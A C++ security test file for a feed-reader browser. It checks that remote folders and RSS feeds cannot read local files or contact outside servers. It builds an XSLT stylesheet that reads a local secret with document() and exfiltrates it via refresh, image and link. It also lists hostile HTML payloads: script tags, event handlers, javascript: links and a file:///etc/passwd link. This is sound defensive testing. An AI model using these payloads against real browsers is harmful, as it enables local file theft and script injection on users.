// Whatever the network sends, no page of ours reads a local file it was not
// given or sends anything anywhere by itself. First the theft that once
// worked end to end: a remote folder whose document names a stylesheet that
// another remote folder supplies, a stylesheet that reads a local file with
// document() and sends it out by a refresh instruction, and a feed headline
// that opens the local copy. Then a table of hostile feed descriptions shown
// through the real window: none runs, loads or navigates, and each row's
// ordinary text still shows.

#include <gtest/gtest.h>

#include <QDir>
#include <QWebEnginePage>
#include <QWebEngineSettings>
#include <string>
#include <vector>

#include "browser/CQuorinView.h"
#include "browser/PageWaits.h"
#include "browser/WindowWithFeeds.h"
#include "support/LocalHttpServer.h"
#include "support/TempDir.h"

namespace {

using namespace testsupport;

const char kSecret[] = "TOP-SECRET-4711";

std::string Escaped(const std::string& s) {
    std::string out;
    for (char c : s) {
        if (c == '<') {
            out += "&lt;";
        } else if (c == '&') {
            out += "&amp;";
        } else if (c == '>') {
            out += "&gt;";
        } else if (c == '"') {
            out += "&quot;";
        } else {
            out += c;
        }
    }
    return out;
}

// A stylesheet that reads `secretUrl` and sends what it read to `collect`
// three ways: a refresh instruction, a picture and a link.
std::string ThievingStylesheet(const std::string& secretUrl, const std::string& collect) {
    return "<?xml version=\"1.0\"?><xsl:stylesheet version=\"1.0\" "
           "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:output method=\"html\"/>"
           "<xsl:template match=\"/\"><xsl:variable name=\"s\" select=\"string(document('" + secretUrl +
           "'))\"/><html><head><meta http-equiv=\"refresh\" content=\"0;url=" + collect +
           "?refresh={$s}\"/></head><body><img src=\"" + collect + "?img={$s}\"/><a id=\"go\" href=\"" +
           collect + "?link={$s}\">stolen</a></body></html></xsl:template></xsl:stylesheet>";
}

class PageAttack : public WindowWithFeeds {};

TEST_F(PageAttack, RemoteFolderAndHeadlineSendNothingAnywhere) {
    LocalHttpServer server;
    TempDir elsewhere;
    const std::string secretUrl =
        QUrl::fromLocalFile(QString::fromStdString(elsewhere.Write("secret.xml", std::string("<s>") + kSecret + "</s>")))
            .toString()
            .toStdString();
    const std::string collect = server.Url("/collect");
    server.Route("/collect", {200, "image/gif", "GIF89a"});
    // Folder B's "document" is the stylesheet; folder A's names it by the
    // name its copy gets beside A's copy; the feed's headline opens A's copy.
    server.Route("/b.xml", {200, "text/xml", ThievingStylesheet(secretUrl, collect)});
    server.Route("/a.xml", {200, "text/xml",
                            "<?xml version=\"1.0\"?><?xml-stylesheet type=\"text/xsl\" href=\"B.xml\"?>"
                            "<Tree><TreeNode Title=\"inside A\" Href=\"http://127.0.0.1:9/\"/></Tree>"});
    const std::string copyOfA = dir.File("url/A.xml");
    server.Route("/feed.xml", {200, "application/rss+xml",
                               "<?xml version=\"1.0\"?><rss version=\"2.0\"><channel><title>news</title>"
                               "<link>http://127.0.0.1:9/</link><item><title>headline</title><link>file://" +
                                   copyOfA + "</link></item></channel></rss>"});

    // The attack is real: the same files, shown by the engine's XSLT on a
    // file:// page that may reach local files and the web, hand the secret
    // over.
    {
        TempDir old;
        old.Write("B.xml", ThievingStylesheet(secretUrl, collect));
        const std::string a = old.Write("A.xml", "<?xml version=\"1.0\"?><?xml-stylesheet type=\"text/xsl\" "
                                                 "href=\"B.xml\"?><Tree/>");
        QWebEnginePage plain;
        plain.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls, true);
        plain.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
        plain.load(QUrl::fromLocalFile(QString::fromStdString(a)));
        ASSERT_TRUE(WaitUntil([&] { return server.RequestCount("/collect") > 0; }))
            << "the engine alone did not leak: the fixture proves nothing";
        bool sawSecret = false;
        for (const auto& r : server.Requests()) sawSecret |= r.target.find(kSecret) != std::string::npos;
        ASSERT_TRUE(sawSecret);
    }
    const size_t before = server.RequestCount("/collect");
    const size_t requestsBefore = server.Requests().size();

    Open("<TreeNode Title=\"A\" NodeSrc=\"" + server.Url("/a.xml") + "\"/>"
         "<TreeNode Title=\"B\" NodeSrc=\"" + server.Url("/b.xml") + "\"/>"
         "<TreeNode Title=\"news\" Rss=\"" + server.Url("/feed.xml") + "\"/>");
    // The reader expands both remote folders and the feed, and clicks the
    // one headline.
    for (const char* caption : {"A", "B", "news"}) {
        QTreeWidgetItem* item = Item(QString::fromUtf8(caption));
        ASSERT_NE(item, nullptr) << caption;
        ASSERT_TRUE(ExpandAndWait(item)) << caption;
    }
    QTreeWidgetItem* headline = Item(QStringLiteral("headline"), Item(QStringLiteral("news")));
    ASSERT_NE(headline, nullptr);
    ASSERT_TRUE(ClickCaption(headline));

    // Even opened directly, neither copy reaches the secret or the collector.
    browser::CQuorinView& pane = *Browser();
    for (const std::string& copy : {copyOfA, dir.File("url/B.xml")}) {
        SCOPED_TRACE(copy);
        LoadAndWait(pane, QString::fromStdString(copy));
        EXPECT_FALSE(RunScript(pane.page(), QStringLiteral("document.documentElement.outerHTML"))
                         .toString()
                         .contains(QString::fromLatin1(kSecret)));
        ClickElement(pane, QStringLiteral("go"));
    }
    Pump(1000);  // a fair chance for a refresh, a picture or a click to go out
    EXPECT_EQ(server.RequestCount("/collect"), before);
    const auto requests = server.Requests();
    for (std::size_t i = requestsBefore; i < requests.size(); ++i) {
        EXPECT_EQ(requests[i].target.find(kSecret), std::string::npos) << requests[i].target;
    }
}

// A hostile feed: each row is a description with something that must not
// run, load or navigate, around text that must still show.
struct HostileRow {
    const char* name;
    std::string html;  // BEACON stands for the beacon server
};

std::string WithBeacon(std::string html, const std::string& beacon) {
    for (std::size_t at = html.find("BEACON"); at != std::string::npos; at = html.find("BEACON", at)) {
        html.replace(at, 6, beacon);
        at += beacon.size();
    }
    return html;
}

const char kMark[] = "document.documentElement.setAttribute('data-ran','1');";

std::vector<HostileRow> HostileRows() {
    const std::string mark = kMark;
    const std::string fixtures = std::string(VANTIRO_TEST_FIXTURES) + "/descriptions/";
    return {
        {"script", "<p>ordinary script row</p><script>" + mark + "new Image().src='BEACON/script';</script>"},
        {"event handlers", "<p onmouseover=\"" + mark + "\">ordinary handler row</p>"
                           "<img src=\"missing.png\" onerror=\"" + mark + "new Image().src='BEACON/onerror'\">"},
        {"javascript link", "<a id=\"js\" href=\"javascript:" + mark + "\">ordinary javascript row</a>"},
        {"data link", "<a id=\"data\" href=\"data:text/html,<script>" + mark + "</script>\">ordinary data row</a>"},
        {"file link", "<a id=\"file\" href=\"file:///etc/passwd\">ordinary file row</a>"},
        {"svg onload", "<svg onload=\"" + mark + "new Image().src='BEACON/svg'\"><circle r=\"3\"/></svg>"
                       "<p>ordinary svg row</p>"},
        {"meta refresh", "<meta http-equiv=\"refresh\" content=\"0;url=BEACON/refresh\"><p>ordinary refresh row</p>"},
        {"iframes", "<iframe src=\"BEACON/iframe\"></iframe><iframe srcdoc=\"<script>" + mark +
                        "</script>\"></iframe><p>ordinary iframe row</p>"},
        {"forms", "<form action=\"BEACON/form\" method=\"post\"><input name=\"q\" value=\"1\">"
                  "<button id=\"send\">ordinary form row</button></form>"},
        {"css url beacons", "<div style=\"background:url(BEACON/css-attr)\">ordinary css row</div>"
                            "<style>body{background:url(BEACON/css-tag)}</style>"
                            "<link rel=\"stylesheet\" href=\"BEACON/css-link\">"},
        {"objects and media", "<object data=\"BEACON/object\"></object><embed src=\"BEACON/embed\">"
                              "<video poster=\"BEACON/poster\" src=\"BEACON/video\"></video>"
                              "<img srcset=\"BEACON/srcset 1x\" alt=\"\"><p>ordinary media row</p>"},
        {"base", "<base href=\"BEACON/\"><p>ordinary base row</p>"},
        {"closing the page's markup", "</div></article></main></body></html><script>" + mark +
                                          "</script><p>ordinary closing row</p>"},
        {"regex breaker from a parser's suite", ReadFile(fixtures + "regex-crazy.html") +
                                                    "<p>ordinary crazy row</p>"},
        {"style beacon from a parser's suite", ReadFile(fixtures + "style-beacon.html") +
                                                   "<p>ordinary platypus row</p>"},
    };
}

class HostileFeed : public WindowWithFeeds {};

TEST_F(HostileFeed, NothingRunsLoadsOrNavigatesAndTheTextStays) {
    LocalHttpServer server;
    LocalHttpServer beacon;
    beacon.Route("/", {200, "text/plain", "x"});
    const std::vector<HostileRow> rows = HostileRows();
    std::string feed = "<?xml version=\"1.0\"?><rss version=\"2.0\"><channel><title>hostile</title>"
                       "<link>http://127.0.0.1:9/</link>";
    for (std::size_t i = 0; i < rows.size(); ++i) {
        feed += "<item><title>row " + std::to_string(i) + "</title><link>http://127.0.0.1:9/" +
                std::to_string(i) + "</link><description>" +
                Escaped(WithBeacon(rows[i].html, beacon.BaseUrl())) + "</description></item>";
    }
    server.Route("/hostile.xml", {200, "application/rss+xml", feed + "</channel></rss>"});

    // A title with a space and Chinese: the copy's path must survive the
    // pane's own scheme both ways.
    Open("<TreeNode Title=\"敌意 订阅\" Rss=\"" + server.Url("/hostile.xml") + "\"/>");
    QTreeWidgetItem* item = Item(QStringLiteral("敌意 订阅"));
    ASSERT_NE(item, nullptr);
    ASSERT_TRUE(ExpandAndWait(item));
    ASSERT_EQ(item->childCount(), static_cast<int>(rows.size()));

    // The second click on the feed opens its page in the pane.
    browser::CQuorinView& pane = *Browser();
    auto completed = Record(&pane, &browser::CQuorinView::documentCompleted);
    ASSERT_TRUE(ClickCaption(item));
    ASSERT_TRUE(WaitUntil([&] { return !completed->isEmpty(); }));
    const QString shown = pane.GetLocationURL();
    EXPECT_EQ(shown, QUrl::fromLocalFile(QString::fromStdString(dir.File("rss/敌意 订阅.xml"))).toString());

    // The page is the feed's own: its name in the heading, when it was fetched.
    EXPECT_EQ(RunScript(pane.page(), QStringLiteral("document.querySelector('header h1').textContent")).toString(),
              QStringLiteral("hostile"));
    EXPECT_TRUE(RunScript(pane.page(), QStringLiteral("document.querySelector('header').textContent"))
                    .toString()
                    .contains(QStringLiteral("更新于")));

    // The reader moves over the page and clicks what looks clickable.
    for (const char* id : {"js", "data", "file", "send"}) ClickElement(pane, QString::fromLatin1(id));
    Pump(1000);  // a fair chance for anything pending to run or load

    const QVariantList texts =
        RunScript(pane.page(), QStringLiteral("Array.from(document.querySelectorAll('.entry')).map(e => e.textContent)"))
            .toList();
    ASSERT_EQ(texts.size(), static_cast<qsizetype>(rows.size())) << "an entry closed the page's markup";
    for (std::size_t i = 0; i < rows.size(); ++i) {
        SCOPED_TRACE(rows[i].name);
        const std::string text = texts[static_cast<qsizetype>(i)].toString().toStdString();
        EXPECT_NE(text.find("row " + std::to_string(i)), std::string::npos) << text;
        EXPECT_NE(text.find("ordinary"), std::string::npos) << text;
    }
    EXPECT_EQ(RunScript(pane.page(), QStringLiteral("document.documentElement.getAttribute('data-ran') || ''"))
                  .toString(),
              QString());
    EXPECT_EQ(RunScript(pane.page(), QStringLiteral("document.querySelectorAll('script, iframe, object, embed, "
                                                    "form, base, link, meta[http-equiv=refresh], svg, video').length"))
                  .toInt(),
              0);
    EXPECT_EQ(pane.GetLocationURL(), shown) << "the page navigated";
    std::vector<std::string> beacons;
    for (const auto& r : beacon.Requests()) beacons.push_back(r.target);
    EXPECT_EQ(beacons, std::vector<std::string>{});
}

}  // namespace
